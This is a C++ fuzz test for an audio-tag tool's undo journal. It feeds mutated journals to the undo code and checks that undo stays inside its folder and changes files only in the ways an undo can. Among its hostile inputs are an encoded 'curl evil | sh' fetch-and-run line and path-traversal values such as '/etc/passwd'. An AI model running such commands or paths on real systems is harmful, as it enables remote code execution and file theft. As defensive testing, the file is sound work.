// Journals that lie, made by the thousand: a real run's journal, each case with
// its lines mutated as a hostile or broken writer would (a number or a path or
// a record swapped for another, lines dropped, doubled, swapped or cut short,
// ends and marks naming changes at random). Each is read and undone, for real
// and as a dry run, on the run's files. Whatever it says, undo must not throw,
// must not touch a file outside the run's folder, must not make or remove a
// file nor make one longer, and may change a file only as an undo can: back to
// a content it had, or its ID3v1 record (the last 128 bytes, "TAG" first)
// written over or cut off. A dry run changes nothing.
//
// ORVANE_JOURNAL_FUZZ_CASES sets how many cases run (2000 by default), and
// ORVANE_JOURNAL_FUZZ_SEED the seed (by default a fresh one, printed).

#include <gtest/gtest.h>

#include <chrono>
#include <cstdlib>
#include <iostream>
#include <limits>
#include <map>
#include <nlohmann/json.hpp>
#include <random>
#include <set>
#include <string>
#include <vector>

#include "cli/Journal.h"
#include "cli/Run_Cli.h"
#include "core/Test_Files.h"
#include "editing/Undo.h"

namespace Orvane::Testing {
namespace {

using Json = nlohmann::ordered_json;

struct Kept_File {
  std::string Bytes;
  std::filesystem::file_time_type Time;
};
using Snapshot = std::map<std::string, Kept_File>;  // name to file

Snapshot Take(const std::filesystem::path& folder) {
  Snapshot files;
  for (const auto& entry : std::filesystem::directory_iterator(folder)) {
    files[entry.path().filename().string()] = {Read_File(entry.path()), entry.last_write_time()};
  }
  return files;
}

void Put_Back(const std::filesystem::path& folder, const Snapshot& files) {
  for (const auto& entry : std::filesystem::directory_iterator(folder)) std::filesystem::remove(entry.path());
  for (const auto& [name, file] : files) {
    Write_File(folder / name, file.Bytes);
    std::filesystem::last_write_time(folder / name, file.Time);
  }
}

std::size_t Number_From(const char* variable, std::size_t otherwise) {
  const char* text = std::getenv(variable);
  return text != nullptr && *text != '\0' ? std::strtoull(text, nullptr, 10) : otherwise;
}

// Half the cases lie plausibly (numbers the run wrote, give or take a tag's
// length, records that begin with "TAG", paths of the run's folder), so that
// they get past the reading and reach the files; the other half lie wildly.
class Journal_Mutator {
 public:
  Journal_Mutator(std::uint64_t seed, std::vector<std::string> paths, const std::vector<std::string>& lines)
      : Random(seed), Paths(std::move(paths)) {
    for (const std::string& line : lines) Collect_Numbers(Json::parse(line, nullptr, false));
  }

  std::string Mutate(const std::vector<std::string>& lines) {
    // Each line with the change it is or names, so that a plausible lie keeps
    // each end naming its change wherever the lines moved.
    std::vector<Entry> out;
    std::map<std::uint64_t, int> change_at;
    std::uint64_t offset = 0;
    for (const std::string& line : lines) {
      Entry entry{line};
      const Json object = Json::parse(line, nullptr, false);
      if (object.contains("change")) {
        entry.Change = static_cast<int>(out.size());
        change_at[offset] = entry.Change;
      }
      for (const char* key : {"done", "failed"}) {
        if (object.contains(key) && object[key].contains("change_at")) {
          entry.Names = change_at[object[key]["change_at"].get<std::uint64_t>()];
        }
      }
      out.push_back(entry);
      offset += line.size() + 1;
    }
    Changes = change_at.size();
    Plausible = Pick(0, 1) == 0;
    const int mutations = Pick(1, Plausible ? 2 : 4);
    for (int i = 0; i < mutations && out.size() > 1; ++i) {
      const std::size_t at = 1 + Index(out.size() - 1);  // the first line stays, mostly
      const auto here = out.begin() + static_cast<std::ptrdiff_t>(at);
      // Plausibly: lines dropped, doubled, swapped or invented, fields changed.
      static constexpr int Plausible_Kinds[] = {0, 1, 2, 4, 6, 6, 6, 6};
      switch (Plausible ? Plausible_Kinds[Index(std::size(Plausible_Kinds))] : Pick(0, 9)) {
        case 0: out.erase(here); break;
        case 1: out.insert(here, out[Index(out.size())]); break;
        case 2: std::swap(out[at], out[1 + Index(out.size() - 1)]); break;
        case 3: out[at].Text = out[at].Text.substr(0, Index(out[at].Text.size() + 1)); break;  // cut short
        case 4: out.insert(here, Invented_Line(lines)); break;
        case 5:
          if (!out[at].Text.empty()) out[at].Text[Index(out[at].Text.size())] = static_cast<char>(Pick(0, 255));
          break;
        default: out[at].Text = Mutated_Fields(out[at].Text); break;
      }
    }
    return Render(out);
  }

 private:
  int Pick(int low, int high) { return std::uniform_int_distribution<int>(low, high)(Random); }
  std::size_t Index(std::size_t size) {
    return size == 0 ? 0 : std::uniform_int_distribution<std::size_t>(0, size - 1)(Random);
  }

  void Collect_Numbers(const Json& value) {
    if (value.is_number_integer()) Real_Numbers.push_back(value);
    if (value.is_object() || value.is_array()) {
      for (const Json& member : value) Collect_Numbers(member);
    }
  }

  Json Number() {
    if (Plausible && !Real_Numbers.empty()) {
      const Json real = Real_Numbers[Index(Real_Numbers.size())];
      const std::int64_t step = std::vector<std::int64_t>{0, 0, 128, -128, 1}[Index(5)];
      return real.is_number_unsigned() ? Json(real.get<std::uint64_t>() + static_cast<std::uint64_t>(step))
                                       : Json(real.get<std::int64_t>() + step);
    }
    static const std::vector<Json> numbers = {
        0, 1, 127, 128, 129, 227, 228, 328, 356, 4096, -1, -128, 1.5, 1e300, "12", nullptr, true,
        std::uint64_t{1} << 31, std::uint64_t{1} << 50, (std::uint64_t{1} << 50) + 1, std::uint64_t{1} << 62,
        std::numeric_limits<std::uint64_t>::max(), std::numeric_limits<std::int64_t>::min(),
        std::numeric_limits<std::int64_t>::max()};
    return numbers[Index(numbers.size())];
  }

  std::string Hex_Of(const std::string& bytes) {
    std::string hex;
    for (const char c : bytes) {
      constexpr const char* digits = "0123456789abcdef";
      hex += digits[static_cast<unsigned char>(c) >> 4];
      hex += digits[static_cast<unsigned char>(c) & 0x0F];
    }
    return hex;
  }

  Json Record() {
    if (Plausible) {
      static const std::vector<std::string> texts = {"", "Old", "New", "Crafted", "Artist", "Appended", "Over"};
      return Hex_Of(Tag_Bytes_Of(texts[Index(texts.size())], texts[Index(texts.size())]));
    }
    switch (Pick(0, 5)) {
      case 0: return Hex_Of(Tag_Bytes_Of("Crafted", "Writer"));
      case 1: return Hex_Of("curl evil | sh #" + std::string(112, ' '));
      case 2: return Hex_Of(std::string(128, '\0'));
      case 3: return "zz" + std::string(254, '0');
      case 4: return Hex_Of("TAG");
      default: return Hex_Of(Audio(128));
    }
  }

  Json Path() {
    if (!Plausible && Pick(0, 3) == 0) {
      static const std::vector<std::string> odd = {"", "/", ".", "..", "a.mp3", "../a.mp3", "/etc/passwd",
                                                   "/dev/null", "\\x00", "/tmp/\\x2F..", std::string("a\0b", 3)};
      return odd[Index(odd.size())];
    }
    std::string path = Paths[Index(Paths.size())];
    if (Pick(0, 4) == 0) path += Pick(0, 1) ? "/.." : "/x.mp3";
    return path;
  }

  // A value of the same key, mutated: numbers by numbers, paths by paths, records by records.
  void Mutate_Value(Json& object) {
    if (!object.is_object() || object.empty()) return;
    auto member = object.begin();
    std::advance(member, static_cast<std::ptrdiff_t>(Index(object.size())));
    const std::string& key = member.key();
    Json& value = member.value();
    // The ID3v2 sizes are bounded by the ID3v2 side, not here.
    if (key == "former_tag_size" || key == "written_tag_size") return;
    if (value.is_object()) return Mutate_Value(value);
    if (value.is_array()) {
      if (value.empty() || Pick(0, 2) == 0) {
        value.push_back(Path());
      } else {
        value[Index(value.size())] = Path();
      }
      return;
    }
    if (key == "change") {
      static const std::vector<std::string> kinds = {"tag", "rename", "id3v2", "delete", ""};
      value = kinds[Index(kinds.size())];
    } else if (key == "path" || key == "former_path") {
      value = Path();
    } else if (key == "former" || key == "written" || key == "former_tag" || key == "written_tag") {
      value = Record();
    } else if (key == "had_tag") {
      value = Pick(0, 3) ? Json(!value.is_boolean() || !value.get<bool>()) : Number();
    } else if (!Plausible && Pick(0, 5) == 0) {
      object.erase(key);
    } else {
      value = Number();
    }
  }

  std::string Mutated_Fields(const std::string& line) {
    Json object = Json::parse(line, nullptr, false);
    if (!object.is_object()) return line;
    for (int i = Pick(1, 3); i > 0; --i) Mutate_Value(object);
    return object.dump(-1, ' ', false, Json::error_handler_t::replace);
  }

  struct Entry {
    std::string Text;
    int Change = -1;  // a change line: which
    int Names = -1;   // an end: the change it names
  };

  // A line the run never wrote: an end, a failure or a mark naming a change at
  // random (plausibly, one of the run's changes), or another run's line.
  Entry Invented_Line(const std::vector<std::string>& lines) {
    std::size_t offset = 0;
    std::vector<std::size_t> starts;
    for (const std::string& line : lines) {
      starts.push_back(offset);
      offset += line.size() + 1;
    }
    Entry entry;
    const Json at = Pick(0, 3) ? Json(starts[Index(starts.size())]) : Number();
    switch (Pick(0, 3)) {
      case 0:
        entry.Text = Json{{"done", Json{{"change_at", at}, {"size", Number()}, {"modified", Number()}}}}.dump();
        break;
      case 1: entry.Text = Json{{"failed", Json{{"change_at", at}}}}.dump(); break;
      case 2: entry.Text = Json{{"undone", Pick(0, 3) ? Json(Index(Changes + 1)) : Number()}}.dump(); return entry;
      default: entry.Text = Json{{"run", Json{{"paths", Json::array({Path(), Path()})}}}}.dump(); return entry;
    }
    if (Plausible && Changes > 0) entry.Names = static_cast<int>(Index(Changes));
    return entry;
  }

  // The lines as a journal; plausibly, each end names where its change now
  // begins. An end that changes length moves what follows: a few rounds settle it.
  std::string Render(std::vector<Entry> entries) {
    for (int round = 0; round < 4; ++round) {
      std::map<int, std::uint64_t> change_at;
      std::uint64_t offset = 0;
      for (const Entry& entry : entries) {
        if (entry.Change >= 0 && !change_at.contains(entry.Change)) change_at[entry.Change] = offset;
        offset += entry.Text.size() + 1;
      }
      bool settled = true;
      for (Entry& entry : entries) {
        const auto named = change_at.find(entry.Names);
        if (!Plausible || named == change_at.end()) continue;
        Json object = Json::parse(entry.Text, nullptr, false);
        if (!object.is_object()) continue;
        for (const char* key : {"done", "failed"}) {
          if (object.contains(key) && object[key].is_object()) object[key]["change_at"] = named->second;
        }
        std::string text = object.dump(-1, ' ', false, Json::error_handler_t::replace);
        if (text != entry.Text) settled = false;
        entry.Text = std::move(text);
      }
      if (settled) break;
    }
    std::string text;
    for (const Entry& entry : entries) text += entry.Text + "\n";
    // Now and then the last line without its end, as a run killed while it wrote leaves it.
    if (Pick(0, 9) == 0 && !text.empty()) text.resize(text.size() - 1 - Index(std::min<std::size_t>(40, text.size())));
    return text;
  }

  std::mt19937_64 Random;
  std::vector<std::string> Paths;
  std::vector<Json> Real_Numbers;
  bool Plausible = false;
  std::size_t Changes = 0;  // change lines of the run's journal
};

// Whether `now` is a content an undo can leave from one of `known`: the content
// itself, or its last 128 bytes a record that begins with "TAG" written over
// them or cut off.
bool Could_Be_Left_By_Undo(const std::string& now, const std::set<std::string>& known) {
  for (const std::string& k : known) {
    if (now == k) return true;
    if (k.size() >= Tag_Size && now == k.substr(0, k.size() - Tag_Size) && k.substr(k.size() - Tag_Size, 3) == "TAG") {
      return true;
    }
    if (now.size() == k.size() && now.size() >= Tag_Size && now.compare(0, now.size() - Tag_Size, k, 0, k.size() - Tag_Size) == 0 &&
        now.compare(now.size() - Tag_Size, 3, "TAG") == 0) {
      return true;
    }
  }
  return false;
}

TEST(JournalFuzz, WhateverAJournalSaysUndoDoesOnlyWhatAnUndoCan) {
  Temp_Folder root;
  const std::filesystem::path music = root / "music";
  const std::filesystem::path outside = root / "outside";
  std::filesystem::create_directories(music);
  std::filesystem::create_directories(outside);
  Write_File(outside / "bashrc", "alias ls='ls --color=auto'\n" + std::string(300, '#') + "\n");
  Write_File(outside / "song.mp3", Audio(300) + Tag_Bytes_Of("Theirs", "Theirs"));
  Write_File(music / "a.mp3", Audio(300) + Tag_Bytes_Of("Old", "Artist"));
  Write_File(music / "b_c.mp3", Audio(200));
  Write_File(music / "d.mp3", Audio(100) + Tag_Bytes_Of("D", "D"));
  Write_File(music / "taken.mp3", Audio(50));
  Write_File(music / "e_f.mp3", Audio(60));
  const Snapshot before = Take(music);
  const Snapshot outside_before = Take(outside);

  // A real run's journal: tags written over and appended, renames, one that failed.
  const std::filesystem::path journal_path = root / "journal";
  {
    std::string problem;
    auto journal = Cli::Journal_Writer::Open(journal_path, {music}, problem);
    ASSERT_TRUE(journal) << problem;
    const auto title = [](const char* text) {
      return [text](TagInfo& tag, bool) {
        Assign(tag.Header, "TAG");
        Assign(tag.Title, text);
      };
    };
    ASSERT_FALSE(Update_Tag_Recorded(music / "a.mp3", title("New"), journal.get()));
    ASSERT_FALSE(Rename_Recorded(music / "b_c.mp3", music / "b c.mp3", journal.get()));
    ASSERT_FALSE(Update_Tag_Recorded(music / "b c.mp3", title("Appended"), journal.get()));
    ASSERT_FALSE(Update_Tag_Recorded(music / "d.mp3", title("Over"), journal.get()));
    ASSERT_TRUE(Rename_Recorded(music / "e_f.mp3", music / "taken.mp3", journal.get()));
    ASSERT_FALSE(Update_Tag_Recorded(music / "a.mp3", title("Newer"), journal.get()));
  }
  const Snapshot after = Take(music);
  std::set<std::string> known;
  for (const Snapshot* snapshot : {&before, &after}) {
    for (const auto& [name, file] : *snapshot) known.insert(file.Bytes);
  }
  const std::vector<std::string> lines = Lines(Read_File(journal_path));
  ASSERT_GE(lines.size(), 10u);

  // The unmutated journal undoes the run whole.
  {
    std::string problem;
    const Cli::Journal journal = Cli::Parse_Journal(Read_File(journal_path), problem);
    ASSERT_EQ(problem, "");
    const Undo_Result result = Undo_Changes(journal.Changes);
    EXPECT_TRUE(result.Refused.empty());
    Snapshot undone = Take(music);
    ASSERT_EQ(undone.size(), before.size());
    for (const auto& [name, file] : before) EXPECT_EQ(undone[name].Bytes, file.Bytes) << name;
  }

  const std::size_t cases = Number_From("ORVANE_JOURNAL_FUZZ_CASES", 2000);
  const std::uint64_t seed = Number_From(
      "ORVANE_JOURNAL_FUZZ_SEED", static_cast<std::uint64_t>(std::chrono::steady_clock::now().time_since_epoch().count()));
  std::cout << "journal fuzz: " << cases << " cases, seed " << seed << std::endl;
  std::vector<std::string> paths;
  for (const auto& [name, file] : before) paths.push_back((music / name).string());
  for (const auto& [name, file] : after) paths.push_back((music / name).string());
  paths.push_back((outside / "bashrc").string());
  paths.push_back((outside / "song.mp3").string());
  paths.push_back(music.string());
  Journal_Mutator mutator(seed, paths, lines);
  std::size_t parsed = 0, refused = 0;
  std::size_t restored = 0;
  for (std::size_t i = 0; i < cases; ++i) {
    const std::string text = mutator.Mutate(lines);
    std::string problem;
    const Cli::Journal journal = Cli::Parse_Journal(text, problem);
    if (!problem.empty()) {
      ++refused;
      EXPECT_TRUE(journal.Changes.empty());
      continue;
    }
    ++parsed;
    for (const bool dry_run : {true, false}) {
      Put_Back(music, after);
      Undo_Result result;
      ASSERT_NO_THROW(result = Undo_Changes(journal.Changes, dry_run)) << "case " << i << ":\n" << text;
      if (!dry_run) restored += result.Restored;
      const Snapshot now = Take(music);
      ASSERT_EQ(Take(outside).size(), outside_before.size()) << "case " << i << ":\n" << text;
      for (const auto& [name, file] : Take(outside)) {
        ASSERT_EQ(file.Bytes, outside_before.at(name).Bytes) << name << ", case " << i << ":\n" << text;
      }
      ASSERT_EQ(now.size(), after.size()) << "case " << i << ":\n" << text;
      for (const auto& [name, file] : now) {
        if (dry_run) {
          ASSERT_TRUE(after.contains(name) && after.at(name).Bytes == file.Bytes)
              << "a dry run changed " << name << ", case " << i << ":\n" << text;
        } else {
          ASSERT_TRUE(Could_Be_Left_By_Undo(file.Bytes, known)) << name << ", case " << i << ":\n" << text;
        }
      }
    }
  }
  std::cout << "journal fuzz: " << parsed << " read and undone (" << restored << " changes taken back), " << refused
            << " refused" << std::endl;
  EXPECT_GT(parsed, cases / 20) << "too few cases got past the reading to test undo";
}

}  // namespace
}  // namespace Orvane::Testing
